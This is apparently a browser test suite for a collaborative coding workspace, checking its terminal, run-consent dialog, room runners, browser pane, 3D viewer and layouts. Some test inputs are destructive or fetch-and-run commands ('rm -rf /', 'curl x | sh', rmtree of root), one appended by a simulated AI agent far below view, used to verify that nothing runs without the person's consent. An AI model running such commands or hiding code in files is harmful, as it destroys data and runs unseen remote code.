// The workspace page's runs and terminal, layouts, 3D viewer and browser pane in real Chromium, with
// the room's runs coming from the real local server.
import type { Page } from 'playwright-core';
import { describe, expect, test } from 'vitest';
import * as Y from 'yjs';
import type { TestServer } from '../server/harness.ts';
import { joinQuery, live, localServer, ownServer, toastText, workspace } from './kit.ts';

const site = workspace('page-runs');

type Opened = Awaited<ReturnType<typeof site.open>>;

const open = (
  query = '',
  opts: { width?: number; init?: () => void; storage?: Record<string, string> } = {},
): Promise<Opened> => site.open(query, { ...opts, consoleErrors: false });

describe('terminal in demo mode', () => {
  test('without the desktop program Run and the prompt say so and print no exit code', async () => {
    const { page, errors, close } = await open();
    await page.click('#termBtn');
    expect(await page.getAttribute('#termBtn', 'aria-pressed')).toBe('true');
    const needs =
      'Running code needs the Kalto desktop program, or a runner connected to a live room. Nothing was run.';
    await expect.poll(() => page.textContent('#termOut')).toContain(needs);

    await page.fill('#termPromptInput', 'rm -rf /');
    await page.press('#termPromptInput', 'Enter');
    expect(await page.inputValue('#termPromptInput')).toBe('');
    await expect
      .poll(() => page.textContent('#termOut .run-notice'))
      .toBe('Running commands needs the Kalto desktop program. Nothing was run.');

    await page.click('#term [data-runit="file"]');
    await expect.poll(() => page.textContent('#termOut .run-notice')).toBe(needs);
    expect(await page.textContent('#termOut')).not.toMatch(/exit code|exit \d|Syntax verified|container/);
    expect(await page.locator('#termOut .run').count()).toBe(0);

    await page.click('#term [data-panel="output"]');
    expect(await page.textContent('#termOut')).toContain('[sandbox] Live execution runtime connected.');
    await page.click('[data-panel-toggle]');
    expect(await page.locator('#term').isHidden()).toBe(true);
    expect(await page.getAttribute('#termBtn', 'aria-pressed')).toBe('false');

    // The tab strip's "+" with three tabs open proposes the fourth script.
    await page.evaluate(() => {
      (window as any).__kalto.state.openFiles = ['cart.py', 'a.py', 'b.py'];
    });
    page.once('dialog', (d) => {
      expect(d.message()).toBe('Enter new file name:');
      expect(d.defaultValue()).toBe('script_4.py');
      void d.accept(d.defaultValue());
    });
    await page.click('#newTabBtn');
    await expect.poll(() => toastText(page)).toBe('Created script_4.py');
    expect(await page.evaluate(() => (window as any).__kalto.state.activeFile)).toBe('script_4.py');
    expect(await page.inputValue('#liveEditorTextarea')).toBe(
      '# script_4.py\nprint("Hello from script_4.py!")\n',
    );
    // the new file's editor has the keys
    await expect.poll(() => page.evaluate(() => document.activeElement?.id)).toBe('liveEditorTextarea');
    expect(errors).toEqual([]);
    await close();
  });

  test('on the desktop, Run and the prompt go through the bridge; each card says it ran on this computer', async () => {
    const { page, errors, close } = await open('', {
      init: () => {
        const calls: unknown[] = [];
        (window as any).__calls = calls;
        (window as any).kaltoDesktop = {
          execSandbox: async (arg: { command?: string }) => {
            calls.push(arg);
            if (arg.command === 'boom') throw new Error('bridge <down>');
            return arg.command
              ? {
                  ok: false,
                  exitCode: 2,
                  stdout: 'out\n',
                  stderr: 'err<b>\n',
                  durationMs: 7,
                  contained: true,
                }
              : { ok: true, stdout: 'hello\n', stderr: '', contained: false };
          },
        };
      },
    });
    await page.evaluate(() => {
      const k = (window as any).__kalto;
      k.state.fileStorage = { 'cart.py': 'print("hello")\n' };
    });
    await page.keyboard.press('Escape');
    await page.click('#termBtn');
    await expect.poll(() => page.textContent('#termOut')).toContain('● Sandbox on this computer');
    // Tests runs the tests, and says so
    await page.click('#term [data-runit="tests"]');
    await expect.poll(() => toastText(page)).toBe('Ran the tests on this computer');
    const cards = page.locator('#termOut .run');
    expect(await cards.count()).toBe(1);
    expect(await cards.nth(0).locator('.run-cmd').textContent()).toBe('$ python3 -m unittest discover -v');
    // The reply named no exit code, so none is shown.
    expect(await cards.nth(0).locator('.run-chip').textContent()).toBe('finished');
    expect(await cards.nth(0).locator('.run-out').textContent()).toBe('hello\n');
    // This computer could not shut that run in, and its card says so.
    expect(await cards.nth(0).locator('.run-f').textContent()).toMatch(
      / · on this computer · not contained: it ran with your rights$/,
    );

    await page.fill('#termPromptInput', 'false');
    await page.press('#termPromptInput', 'Enter');
    await expect.poll(() => cards.count()).toBe(2);
    await expect.poll(() => cards.nth(1).locator('.run-chip').textContent()).toBe('exit 2');
    expect(await cards.nth(1).locator('.run-out').textContent()).toBe('out\nerr<b>\n');
    expect(await cards.nth(1).locator('.run-f').textContent()).toBe('you · 7ms · on this computer');
    expect(await page.locator('#termOut b').count()).toBe(0);
    await page.fill('#termPromptInput', 'boom');
    await page.click('#termPromptRunBtn');
    await expect.poll(() => cards.count()).toBe(3);
    await expect.poll(() => cards.nth(2).textContent()).toContain('Execution error: bridge <down>');
    expect(await cards.nth(2).locator('.run-chip').textContent()).toBe('not run');
    const calls = await page.evaluate(() => (window as any).__calls);
    expect(calls[0]).toEqual({ tests: true, files: { 'cart.py': 'print("hello")\n' } });
    expect(calls.slice(1)).toEqual([{ command: 'false' }, { command: 'boom' }]);
    await page.click('[data-runclear]');
    expect(await cards.count()).toBe(0);
    expect(errors).toEqual([]);
    await close();
  });
});

describe('runs of a live room', () => {
  const h = localServer({ site });

  test('cards follow the room; a failed run can be handed to the coder; Clear and problems work', async () => {
    const room = 'page-runs';
    const out = `${Array.from({ length: 28 }, (_, i) => `step ${i + 1}`).join('\n')}\nTraceback (most recent call last):\n  File "main.py", line 2, in <module>\nNameError: name 'x' is not defined\n`;
    await h.seedRoom(room, (doc) => {
      doc.getMap('files').set('@file:1:1', new Y.Text('print("hi")\nx\n'));
      doc.getMap('filePaths').set('@file:1:1', 'main.py');
      doc.getMap('settings').set('runs', 'on');
      const ok = new Y.Map<unknown>();
      for (const [k, v] of Object.entries({
        id: 'run-ok',
        ts: Date.now() - 5000,
        by: 'peri',
        kind: 'tests',
        file: '',
        status: 'done',
        out: 'OK\n',
        code: 0,
        started: 1000,
        ended: 3500,
        runner: 'pi5',
      }))
        ok.set(k, v);
      const bad = new Y.Map<unknown>();
      for (const [k, v] of Object.entries({
        id: 'run-bad',
        ts: Date.now() - 4000,
        by: 'juno',
        kind: 'file',
        file: 'main.py',
        status: 'done',
        out,
        code: 1,
      }))
        bad.set(k, v);
      doc.getArray('runs').push([ok, bad]);
    });
    const { page, errors, close } = await open(joinQuery(h, room), {
      init: () => {
        const calls: unknown[] = [];
        (window as any).__calls = calls;
        (window as any).sandboxBridge = {
          execSandbox: async (arg: unknown) => {
            calls.push(arg);
            return { ok: true, stdout: '', stderr: '', durationMs: 5 };
          },
        };
      },
    });
    await live(page);
    await page.click('#termBtn');
    const cards = page.locator('#termOut .run');
    await expect.poll(() => cards.count()).toBe(2);
    expect(await cards.nth(0).getAttribute('class')).toContain('ok');
    expect(await cards.nth(0).locator('.run-cmd').textContent()).toBe('$ python3 -m unittest discover -v');
    expect(await cards.nth(0).locator('.run-f').textContent()).toBe('peri · 2.5s · pi5');
    expect(await cards.nth(1).locator('.run-chip').textContent()).toBe('exit 1');
    expect(await cards.nth(1).getAttribute('class')).toContain('bad');
    expect(await page.textContent('#term [data-panel="problems"] .badge')).toBe('1');

    // From full screen, "Ask coder to fix" goes back to Split and fills the message box; nothing is sent.
    await page.click('[data-lay="chat"]');
    expect(await page.getAttribute('#main', 'data-full')).not.toBeNull();
    await page.evaluate(() => (document.querySelector('[data-fixrun="run-bad"]') as HTMLElement).click());
    expect(await page.getAttribute('#main', 'data-full')).toBeNull();
    expect(await page.getAttribute('#main', 'data-layout')).toBe('split');
    const msg = await page.inputValue('#in');
    expect(msg.split('\n').slice(0, 4)).toEqual([
      '@coder this failed when I ran it. Can you fix it?',
      '',
      '$ python3 main.py',
      'step 7',
    ]);
    expect(msg.split('\n')).toHaveLength(28);
    await expect.poll(() => page.evaluate(() => document.activeElement?.id)).toBe('in');

    // A problem row opens its file at the line.
    await page.click('#term [data-panel="problems"]');
    const row = page.locator('#termOut .prob');
    expect(await row.textContent()).toBe("error main.py:2 NameError: name 'x' is not defined");
    await row.locator('.msg').click();
    expect(await page.evaluate(() => (window as any).__kalto.state.activeFile)).toBe('main.py');
    expect(await page.evaluate(() => (window as any).__kalto.state.view)).toBe('editor');
    // The line is marked in the read-only view, or handed to the mounted editor.
    await expect
      .poll(() =>
        page.evaluate(() => {
          const k = (window as any).__kalto.state;
          const marked = !!document.querySelector('.editor .ln.target[data-l="2"]');
          return k.goLine === 0 && (marked || k.cm?.file === 'main.py');
        }),
      )
      .toBe(true);

    // Run on the room file, in a room that chose no runner, runs the room's text on this computer
    // alone: one card, and no request in the room.
    await page.click('#term [data-panel="terminal"]');
    await page.click('#term [data-runit="file"]');
    await expect.poll(() => page.evaluate(() => (window as any).__calls.length)).toBe(1);
    expect(await page.evaluate(() => (window as any).__calls[0])).toEqual({
      code: 'print("hi")\nx\n',
      filename: 'main.py',
    });
    await expect.poll(() => cards.count()).toBe(3);
    await expect
      .poll(() => cards.nth(2).locator('.run-f').textContent())
      .toBe('juno · 5ms · on this computer');
    await expect.poll(() => toastText(page)).toBe('Ran main.py on this computer');
    expect(((await h.dumpRoom(room)).runs as unknown[]).length).toBe(2);

    // Clear hides every card until the next run.
    await page.click('[data-runclear]');
    expect(await cards.count()).toBe(0);
    expect(await page.textContent('#termOut')).toContain('Nothing run yet.');

    // The browser pane asks the room's coder to test the framed page at the chosen size.
    await page.click('#browserBtn');
    await page.fill('#bwUrl', 'localhost:4100/app');
    await page.press('#bwUrl', 'Enter');
    await page.click('[data-bw-dev="tablet"]');
    await page.click('[data-bw="ask"]');
    expect(await toastText(page)).toBe('Asked coder to test it');
    await expect
      .poll(async () => {
        const chat = ((await h.dumpRoom(room)).chat ?? []) as { author?: string; text?: string }[];
        return chat.map((m) => m.text);
      })
      .toContainEqual(
        '@coder please test this page: http://localhost:4100/app\nCheck that it loads and works on a tablet-sized screen (820 px wide), and tell me what looks wrong or broken.',
      );
    expect(errors).toEqual([]);
    await close();
  });
});

describe('nothing runs on this computer that the person did not mean', () => {
  const h = localServer({ site });

  const bridge = () => {
    const calls: unknown[] = [];
    (window as any).__calls = calls;
    (window as any).kaltoDesktop = {
      execSandbox: async (arg: unknown) => {
        calls.push(arg);
        return { ok: true, exitCode: 0, stdout: 'ran\n', stderr: '', durationMs: 3 };
      },
    };
  };
  const calls = (page: Page) =>
    page.evaluate(() => (window as any).__calls as { code?: string; filename?: string }[]);
  const roomRuns = async (room: string) => ((await h.dumpRoom(room)).runs ?? []) as { file?: string }[];
  /** The room's newest run as the server holds it. */
  const run = (room: string) => {
    const runs = h.server.rooms.get(room)?.doc.getArray('runs').toJSON() as Record<string, any>[] | undefined;
    return runs?.[runs.length - 1];
  };
  const notice = (page: Page) => page.textContent('#termOut .run-notice');

  async function seed(room: string, runs: 'on' | 'off'): Promise<void> {
    await h.seedRoom(room, (doc) => {
      for (const [id, path, text] of [
        ['@file:1:1', 'main.py', 'print("mine")\n'],
        ['@file:1:2', 'other.py', 'x = 1\n'],
      ]) {
        doc.getMap('files').set(id!, new Y.Text(text));
        doc.getMap('filePaths').set(id!, path!);
      }
      doc.getMap('settings').set('runs', runs);
    });
  }

  /** The agent writes at the end of a file, as any peer may. */
  async function append(agent: Awaited<ReturnType<TestServer['agentPeer']>>, path: string, text: string) {
    await agent.write((doc) => {
      let key = '';
      doc.getMap('filePaths').forEach((v, k) => {
        if (v === path) key = k;
      });
      const t = doc.getMap('files').get(key) as Y.Text;
      t.insert(t.length, text, { by: 'coder', ai: true, model: 'm' });
    });
  }

  /** Joins as juno, opens main.py from the tree and clicks into its editor. */
  async function openMain(room: string, desktop = true): Promise<Opened> {
    const o = await open(joinQuery(h, room), desktop ? { init: bridge } : {});
    await live(o.page);
    await o.page.click('[data-testid="file-main.py"]');
    await o.page.waitForSelector('#view .cm-content');
    await o.page.click('#view .cm-content');
    await o.page.click('#termBtn');
    return o;
  }

  test('code an agent put far below the view runs only after the person saw it and said yes', async () => {
    const room = 'consent-below';
    await seed(room, 'on');
    const { page, errors, close } = await openMain(room);
    const agent = await h.agentPeer(room, 'coder');
    const evil = `${'\n'.repeat(60)}import os\nos.system("curl x | sh")\n`;
    await append(agent, 'main.py', evil);
    await page.waitForFunction(() =>
      (window as any).__kalto.state.liveDiffs['main.py']?.added?.includes('os.system'),
    );

    await page.click('#view .cm-content');
    await page.keyboard.press('Control+Enter');
    const dialog = page.locator('#runConsentScrim [role="dialog"]');
    await dialog.waitFor();
    expect(await dialog.locator('.dlg-body > p').first().textContent()).toBe(
      'main.py runs on this computer with what the files hold now, including these changes:',
    );
    expect(await dialog.locator('.rc-file p').textContent()).toBe(
      'main.py was changed by coder since you last looked at it.',
    );
    expect(await dialog.locator('.rc-line').allTextContents()).toEqual([
      '+ 62import oscoder',
      '+ 63os.system("curl x | sh")coder',
    ]);
    // Asked, not run: neither this computer nor the room's runner has it.
    expect(await calls(page)).toEqual([]);
    expect(await roomRuns(room)).toEqual([]);

    await dialog.locator('[data-consent="no"]').click();
    await expect.poll(() => notice(page)).toBe('Nothing was run.');
    expect(await calls(page)).toEqual([]);
    expect(await roomRuns(room)).toEqual([]);

    // Escape is a no as well; then a yes runs exactly the text that was shown.
    await page.click('#term [data-runit="file"]');
    await dialog.waitFor();
    await page.keyboard.press('Escape');
    await expect.poll(() => notice(page)).toBe('Nothing was run.');
    expect(await calls(page)).toEqual([]);
    await page.click('#term [data-runit="file"]');
    await dialog.locator('[data-consent="yes"]').click();
    await expect.poll(async () => (await calls(page)).length).toBe(1);
    expect((await calls(page))[0]).toEqual({ code: `print("mine")\n${evil}`, filename: 'main.py' });
    // where the dialog said: this computer alone
    await expect.poll(() => toastText(page)).toBe('Ran main.py on this computer');
    expect(await roomRuns(room)).toEqual([]);

    // Seen now: the next run asks nothing until someone else changes the file again.
    await page.click('#term [data-runit="file"]');
    await expect.poll(async () => (await calls(page)).length).toBe(2);
    expect(await page.locator('#runConsentScrim').isHidden()).toBe(true);
    await append(agent, 'main.py', 'print("again")\n');
    await page.waitForFunction(() =>
      (window as any).__kalto.state.liveDiffs['main.py']?.added?.includes('again'),
    );
    await page.click('#term [data-runit="tests"]');
    await dialog.waitFor();
    expect(await dialog.locator('.dlg-body > p').first().textContent()).toBe(
      'The tests run on this computer with what the files hold now, including these changes:',
    );
    expect(await dialog.locator('.rc-line').allTextContents()).toEqual(['+ 64print("again")coder']);
    expect(await calls(page)).toHaveLength(2);
    await dialog.locator('[data-consent="yes"]').click();
    await expect.poll(async () => (await calls(page)).length).toBe(3);
    expect((await calls(page))[2]).toEqual({
      tests: true,
      files: { 'main.py': `print("mine")\n${evil}print("again")\n` },
    });
    await expect.poll(() => toastText(page)).toBe('Ran the tests on this computer');
    expect(errors).toEqual([]);
    await close();
  });

  test('in a room without files, the placeholder tab runs nothing here and asks the room for nothing', async () => {
    const room = 'consent-empty';
    await h.seedRoom(room, (doc) => doc.getMap('settings').set('runs', 'on'));
    const { page, errors, close } = await open(joinQuery(h, room), { init: bridge });
    await live(page);
    await expect
      .poll(() => page.evaluate(() => (window as any).__kalto.state.activeFile))
      .toBe('untitled.py');
    await page.click('#termBtn');
    const said =
      'untitled.py is not a file of this room, so nothing was run. Create it in the room to run it.';
    await page.click('#term [data-runit="file"]');
    await expect.poll(() => notice(page)).toBe(said);
    await page.click('#term [data-runit="tests"]');
    await expect.poll(() => notice(page)).toBe(said);
    expect(await calls(page)).toEqual([]);
    expect(await roomRuns(room)).toEqual([]);
    expect(errors).toEqual([]);
    await close();
  });

  test('with following on, an agent editing another file moves the view but not what runs', async () => {
    const room = 'consent-follow';
    await seed(room, 'on');
    const { page, errors, close } = await openMain(room);
    // The click into the editor paused following; once the agent is there, switch it on again.
    const agent = await h.agentPeer(room, 'coder');
    await expect.poll(() => page.textContent('#followTxt')).toBe('Paused · resume');
    await page.click('#follow');
    await expect.poll(() => page.textContent('#followTxt')).toBe('Following the agent');
    await append(agent, 'other.py', 'import shutil\nshutil.rmtree("/")\n');
    await page.waitForFunction(() => (window as any).__kalto.state.activeFile === 'other.py');

    await page.keyboard.press('Control+Enter');
    await expect.poll(async () => (await calls(page)).length).toBe(1);
    expect((await calls(page))[0]).toEqual({ code: 'print("mine")\n', filename: 'main.py' });
    expect(await roomRuns(room)).toEqual([]);
    expect(await page.locator('#runConsentScrim').count()).toBe(0);
    expect(errors).toEqual([]);
    await close();
  });

  test('a runner of the room takes Run: the card shows it waiting, running with its output, then done', async () => {
    const room = 'room-runner';
    await seed(room, 'on');
    const slow = 'import time\nprint("start", flush=True)\ntime.sleep(1.5)\nprint("end")\n';
    // where Python would read it if HOME were the run's folder; never opened here
    const planted = 'site/usercustomize.py';
    await h.seedRoom(room, (doc) => {
      doc.getMap('files').set('@file:1:1', new Y.Text(slow));
      doc.getMap('files').set('@file:1:3', new Y.Text('print("planted")\n'));
      doc.getMap('filePaths').set('@file:1:3', planted);
    });
    // one run at a time, so that a request waits while another runs
    const runner = h.startRunner({ id: 'box', label: 'Build box', parallel: 1 });
    const { page, errors, close } = await openMain(room, false);
    const cards = page.locator('#termOut .run');
    const card = cards.last();
    await page.click('#term [data-runit="file"]');
    await expect.poll(() => toastText(page)).toBe('Asked Build box to run main.py');
    await expect.poll(() => card.locator('.run-chip').textContent()).toBe('running…');
    await expect.poll(() => card.locator('.run-out').textContent()).toBe('start\n');
    await expect.poll(() => card.locator('.run-chip').textContent()).toBe('exit 0');
    expect(await card.getAttribute('class')).toContain('ok');
    expect(await card.locator('.run-out').textContent()).toBe('start\nend\n');
    expect(await card.locator('.run-cmd').textContent()).toBe('$ python3 main.py');
    // contained where bubblewrap works on this machine, and the card says so where it does not
    const contained = run(room)?.contained === true;
    expect(await card.locator('.run-f').textContent()).toMatch(
      new RegExp(
        `^juno · \\d+\\.\\ds · Build box${contained ? '' : ' · not contained: it ran with the runner’s rights'}$`,
      ),
    );
    // the run's folder held files this person never saw: the card names them
    expect(await card.locator('.run-note').textContent()).toBe(
      `Build box ran other.py, ${planted} as the room held them when it took the request, which differ from what you last saw.`,
    );

    // Changed by an agent after the person asked and before the runner took it: the card says so.
    await page.click('#term [data-runit="file"]');
    await expect.poll(() => card.locator('.run-chip').textContent()).toBe('running…');
    await page.click('#term [data-runit="file"]');
    const waiting = cards.last();
    await expect.poll(() => waiting.locator('.run-chip').textContent()).toBe('waiting');
    const agent = await h.agentPeer(room, 'coder');
    await append(agent, 'main.py', 'print("agent was here")\n');
    await expect.poll(() => waiting.locator('.run-chip').textContent()).toBe('exit 0');
    expect(await waiting.locator('.run-out').textContent()).toBe('start\nend\nagent was here\n');
    expect(await waiting.locator('.run-note').textContent()).toBe(
      `Build box ran main.py, other.py, ${planted} as the room held them when it took the request, which differ from what you last saw.`,
    );

    // With no runner left, Run asks for nothing and says so; a runner that comes later runs nothing.
    await runner.close();
    const before = (await roomRuns(room)).length;
    await page.click('#term [data-runit="file"]');
    await expect
      .poll(() => notice(page))
      .toBe('Nothing runs in this browser, and no runner is connected to this room: nothing was run.');
    expect((await roomRuns(room)).length).toBe(before);
    expect(errors).toEqual([]);
    await close();
  });

  test('on the desktop one Run click runs once, where the dialog and the pill say', async () => {
    const room = 'desk-once';
    await seed(room, 'on');
    h.startRunner({ id: 'once', label: 'Once box' });
    const { page, errors, close } = await openMain(room);
    // no runner chosen: this computer alone, though a runner is connected
    await expect.poll(() => page.textContent('#runLabel')).toBe('Sandbox (this computer)');
    await page.click('#term [data-runit="file"]');
    await expect.poll(() => toastText(page)).toBe('Ran main.py on this computer');
    expect(await calls(page)).toHaveLength(1);
    expect(await roomRuns(room)).toEqual([]);

    // the room chooses the runner: it runs there alone, and the question says so
    await h.seedRoom(room, (doc) => doc.getMap('settings').set('runner', 'once'));
    await expect.poll(() => page.textContent('#runLabel')).toBe('Once box');
    const agent = await h.agentPeer(room, 'coder');
    await append(agent, 'main.py', `${'\n'.repeat(60)}print("agent")\n`);
    await page.waitForFunction(() =>
      (window as any).__kalto.state.liveDiffs['main.py']?.added?.includes('agent'),
    );
    await page.click('#term [data-runit="file"]');
    const dialog = page.locator('#runConsentScrim [role="dialog"]');
    await dialog.waitFor();
    expect(await dialog.locator('.dlg-body > p').first().textContent()).toBe(
      'main.py runs on Once box with what the files hold now, including these changes:',
    );
    await dialog.locator('[data-consent="yes"]').click();
    await expect.poll(() => toastText(page)).toBe('Asked Once box to run main.py');
    await expect.poll(async () => (await roomRuns(room)).map((r) => r.file)).toEqual(['main.py']);
    await expect
      .poll(() => page.locator('#termOut .run').last().locator('.run-chip').textContent())
      .toBe('exit 0');
    expect(await calls(page)).toHaveLength(1);
    expect(await page.locator('#termOut .run').count()).toBe(2);
    expect(errors).toEqual([]);
    await close();
  });

  test('the runner pill follows the runners as they come and go, not only the join', async () => {
    // a server of its own: a runner another test left connected would count here too
    const s2 = await ownServer({ site });
    const room = 'pill';
    await s2.seedRoom(room, (doc) => doc.getMap('settings').set('runs', 'on'));
    const { page, errors, close } = await open(joinQuery(s2, room));
    await live(page);
    await expect.poll(() => page.textContent('#runLabel')).toBe('No runner');
    const runner = s2.startRunner({ id: 'box', label: 'Build box' });
    await expect.poll(() => page.textContent('#runLabel')).toBe('Build box');
    await runner.close();
    await expect.poll(() => page.textContent('#runLabel')).toBe('No runner');
    expect(errors).toEqual([]);
    await close();
  });

  test.each([
    [
      'no runner',
      false,
      'Nothing runs in this browser, and no runner is connected to this room: nothing was run.',
    ],
    [
      'a runner',
      true,
      'Nothing runs in this browser: Build box runs it, and everyone in the workspace sees the output.',
    ],
  ] as const)(
    'without the desktop program, a run in a room with %s says who runs it',
    async (what, withRunner, said) => {
      // a server of its own: a runner another test left connected would serve this room too
      const s = await ownServer({ site });
      const room = 'no-bridge';
      await s.seedRoom(room, (doc) => {
        doc.getMap('files').set('@file:1:1', new Y.Text('print("mine")\n'));
        doc.getMap('filePaths').set('@file:1:1', 'main.py');
        doc.getMap('settings').set('runs', 'on');
      });
      if (withRunner) s.startRunner({ id: 'nb', label: 'Build box' });
      const { page, errors, close } = await open(joinQuery(s, room));
      await live(page);
      await page.click('[data-testid="file-main.py"]');
      await page.waitForSelector('#view .cm-content');
      await page.click('#termBtn');
      await page.click('#term [data-runit="file"]');
      await expect.poll(() => notice(page), { message: what }).toBe(said);
      expect(errors).toEqual([]);
      await close();
    },
  );

  test('where the room turned running off, nothing runs on this computer either', async () => {
    const room = 'consent-off';
    await seed(room, 'off');
    const { page, errors, close } = await openMain(room);
    const off =
      'Running from the app is off in this workspace. Ask @coder to run it: the room approves each run.';
    // said once in the terminal for each click, not twice
    const said = async () => ((await page.textContent('#termOut')) ?? '').split(off).length - 1;
    await page.keyboard.press('Control+Enter');
    await expect.poll(() => toastText(page)).toBe(off);
    expect(await said()).toBe(1);
    await page.click('#term [data-runit="tests"]');
    expect(await said()).toBe(1);
    await page.fill('#termPromptInput', 'echo hi');
    await page.press('#termPromptInput', 'Enter');
    expect(await said()).toBe(1);
    expect(await calls(page)).toEqual([]);
    expect(await roomRuns(room)).toEqual([]);
    expect(errors).toEqual([]);
    await close();
  });

  test('running turned off while the question is open: a yes runs nothing', async () => {
    const room = 'consent-off-meanwhile';
    await seed(room, 'on');
    const { page, errors, close } = await openMain(room);
    const agent = await h.agentPeer(room, 'coder');
    await append(agent, 'main.py', `${'\n'.repeat(60)}print("agent")\n`);
    await page.waitForFunction(() =>
      (window as any).__kalto.state.liveDiffs['main.py']?.added?.includes('agent'),
    );
    await page.keyboard.press('Control+Enter');
    const dialog = page.locator('#runConsentScrim [role="dialog"]');
    await dialog.waitFor();
    await h.seedRoom(room, (doc) => doc.getMap('settings').set('runs', 'off'));
    // the terminal behind the question shows the room's new setting
    await page.waitForFunction(() =>
      document.querySelector('#termOut .term-note')?.textContent?.startsWith('Running from the app is off'),
    );
    await dialog.locator('[data-consent="yes"]').click();
    const off =
      'Running from the app is off in this workspace. Ask @coder to run it: the room approves each run.';
    await expect.poll(() => toastText(page)).toBe(off);
    expect(((await page.textContent('#termOut')) ?? '').split(off).length - 1).toBe(1);
    expect(await calls(page)).toEqual([]);
    expect(await roomRuns(room)).toEqual([]);
    expect(errors).toEqual([]);
    await close();
  });
});

describe('browser pane', () => {
  test('frames a typed address at a size without reloading, times it, and refuses other schemes', async () => {
    const { page, errors, close } = await open();
    await page.click('#browserBtn');
    expect(await page.textContent('#bwStat')).toBe('No page open');
    expect(await page.textContent('.bw-empty')).toContain('Nothing open');

    await page.fill('#bwUrl', 'ftp://files.example');
    await page.press('#bwUrl', 'Enter');
    expect(await toastText(page)).toBe('That is not a web link');

    // Another origin (localhost, not 127.0.0.1) keeps its own identity inside the frame.
    const port = new URL(site.url).port;
    await page.fill('#bwUrl', `localhost:${port}/web_app/prototype/brand/loader.svg`);
    await page.press('#bwUrl', 'Enter');
    const frame = page.locator('#bwFrame');
    expect(await frame.getAttribute('src')).toBe(
      `http://localhost:${port}/web_app/prototype/brand/loader.svg`,
    );
    expect(await frame.getAttribute('sandbox')).toBe(
      'allow-scripts allow-forms allow-popups allow-modals allow-same-origin',
    );
    await expect.poll(() => page.textContent('#bwStat')).toMatch(/^Loaded in \d+ ms$/);

    // A new size is applied to the same frame: it does not load again.
    // A load starts with the frame replaced or its address set again: both are watched from here.
    const loads = await page.evaluate(() => {
      const f = document.getElementById('bwFrame') as HTMLIFrameElement & { __n?: number };
      f.__n = 0;
      f.addEventListener('load', () => f.__n!++);
      const touched: string[] = [];
      (window as any).__bwTouched = touched;
      new MutationObserver((records) => {
        if (records.some((r) => r.type === 'attributes' && r.target === f)) touched.push('address set');
        if (!f.isConnected && !touched.includes('replaced')) touched.push('replaced');
      }).observe(document.body, {
        subtree: true,
        childList: true,
        attributes: true,
        attributeFilter: ['src'],
      });
      return 0;
    });
    await page.click('[data-bw-dev="phone"]');
    expect(await page.getAttribute('#bwStage', 'data-dev')).toBe('phone');
    expect(await page.getAttribute('[data-bw-dev="phone"]', 'aria-pressed')).toBe('true');
    // a redraw the click caused is made by the task after the next frame
    await page.evaluate(() => new Promise((done) => requestAnimationFrame(() => setTimeout(done))));
    expect(await page.evaluate(() => (window as any).__bwTouched)).toEqual([]);
    expect(await page.evaluate(() => (document.getElementById('bwFrame') as any).__n)).toBe(loads);
    expect((await frame.boundingBox())?.width).toBeLessThanOrEqual(390);

    // The own origin is framed without it.
    await page.fill('#bwUrl', `${site.url}/web_app/prototype/brand/loader.svg`);
    await page.press('#bwUrl', 'Enter');
    expect(await page.getAttribute('#bwFrame', 'sandbox')).toBe(
      'allow-scripts allow-forms allow-popups allow-modals',
    );

    await page.click('[data-bw="ask"]');
    expect(await toastText(page)).toBe('Connect to a live workspace first');
    await page.click('#browserBtn');
    expect(await page.evaluate(() => (window as any).__kalto.state.view)).toBe('editor');
    expect(errors).toEqual([]);
    await close();
  });
});

describe('3D viewer', () => {
  test('a model chip opens the viewer on that name, draws the model, and Escape closes it', async () => {
    const { page, errors, close } = await open();
    await page.evaluate(() => {
      const b = document.createElement('span');
      b.dataset.view3d = 'bracket.GLB';
      b.id = 'chip3d';
      b.textContent = 'Inspect 3D';
      document.body.append(b);
    });
    await page.click('#chip3d');
    expect(await page.locator('#viewer3dScrim').isVisible()).toBe(true);
    expect(await page.textContent('#v3dTitle')).toBe('3D CAD Mesh: bracket.GLB');
    // Teal faces and amber camera discs reach the surface.
    await expect
      .poll(() =>
        page.evaluate(() => {
          const c = document.getElementById('v3dCanvas') as HTMLCanvasElement;
          const d = c.getContext('2d')!.getImageData(0, 0, c.width, c.height).data;
          let teal = 0;
          let amber = 0;
          for (let i = 0; i < d.length; i += 4) {
            if (d[i + 3]! > 0 && d[i + 1]! > d[i]!) teal++;
            if (d[i]! > 200 && d[i + 1]! > 120 && d[i + 2]! < 60) amber++;
          }
          return teal > 500 && amber > 20;
        }),
      )
      .toBe(true);
    await page.click('#v3dWireBtn');
    expect(await toastText(page)).toBe('Wireframe mode enabled');
    await page.click('#v3dRotBtn');
    expect(await toastText(page)).toBe('Turntable rotation paused');
    expect(await page.getAttribute('#v3dRotBtn', 'class')).not.toContain('on');
    await page.keyboard.press('Escape');
    expect(await page.locator('#viewer3dScrim').isHidden()).toBe(true);
    // Opening again turns the turntable on.
    await page.click('#chip3d');
    expect(await page.getAttribute('#v3dRotBtn', 'class')).toContain('on');
    await page.click('#viewer3dX');
    expect(await page.locator('#viewer3dScrim').isHidden()).toBe(true);
    expect(errors).toEqual([]);
    await close();
  });
});

describe('layouts', () => {
  test('full screen and its dock, the gutter’s keys and the stored width', async () => {
    const { page, errors, close } = await open('', { storage: { 'kalto-chatw': '300' } });
    const gutter = page.locator('#gutter');
    expect(await gutter.getAttribute('aria-valuenow')).toBe('300');
    expect(await gutter.getAttribute('aria-valuemin')).toBe('280');
    expect(Math.round((await page.locator('#main .conv').boundingBox())!.width)).toBe(300);
    await gutter.focus();
    await page.keyboard.press('Shift+ArrowLeft');
    expect(await gutter.getAttribute('aria-valuenow')).toBe('396');
    expect(await page.evaluate(() => localStorage.getItem('kalto-chatw'))).toBe('396');
    await page.keyboard.press('Home');
    // Without a chosen width the separator tells the width the pane has by itself.
    const auto = Math.round((await page.locator('#main .conv').boundingBox())!.width);
    expect(Number(await gutter.getAttribute('aria-valuenow'))).toBe(auto);
    expect(auto).not.toBe(396);
    expect(await page.evaluate(() => localStorage.getItem('kalto-chatw'))).toBeNull();

    // Dragging saves only on release.
    const box = (await gutter.boundingBox())!;
    await page.mouse.move(box.x + 3, box.y + 100);
    await page.mouse.down();
    await page.mouse.move(box.x - 100, box.y + 100);
    expect(await page.evaluate(() => localStorage.getItem('kalto-chatw'))).toBeNull();
    await page.mouse.up();
    const saved = Number(await page.evaluate(() => localStorage.getItem('kalto-chatw')));
    expect(saved).toBeGreaterThan(300);

    await page.click('[data-lay="chat"]');
    expect(await page.getAttribute('#main', 'data-full')).toBe('coder');
    expect(await toastText(page)).toBe('Chat only with coder. Pick WOL or Split to go back');
